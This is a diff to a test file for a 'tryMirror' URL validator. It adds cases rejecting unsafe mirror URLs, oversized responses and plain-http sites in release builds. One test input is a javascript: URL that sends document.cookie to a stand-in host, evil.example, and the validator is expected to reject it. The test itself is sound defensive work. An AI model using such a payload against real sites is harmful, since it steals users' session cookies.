@@ -88,8 +88,17 @@ describe('tryMirror', () => {
     ['no url', ok({ version_code: '4' }), { kind: 'unusable', key: 'url' }],
     ['number version', ok({ url: 'https://x.test/', version_code: 4 }), { kind: 'unusable', key: 'version_code' }],
     ['version not decimal', ok({ url: 'https://x.test/', version_code: 'v4' }), { kind: 'unusable', key: 'version_code' }],
+    ['a script as the site', ok({ ...DOC, url: "javascript:fetch('https://evil.example/?c='+document.cookie)" }), { kind: 'unusable', key: 'url' }],
+    ['an http site in a release build', ok({ ...DOC, url: 'http://site.test/' }), { kind: 'unusable', key: 'url' }],
+    ['a body past the limit', new HttpFailure('too-large', 'body larger than 1 MB'), { kind: 'too-large' }],
   ])('%s', async (_name, answer, expected) => {
     expect(await run(answer)).toMatchObject({ url, ...expected });
+  });
+
+  it('takes an http site only where the build allows it (a preview)', async () => {
+    const answer = ok({ ...DOC, url: 'http://127.0.0.1:8090/site/' });
+    const outcome = await tryMirror(url, { http: fakeHttp({ [url]: answer }).http, secrets, rules: { allowHttp: true } });
+    expect(outcome).toMatchObject({ kind: 'taken', versionCode: 4 });
   });
 
   it('counts a thrown client error as a socket failure', async () => {
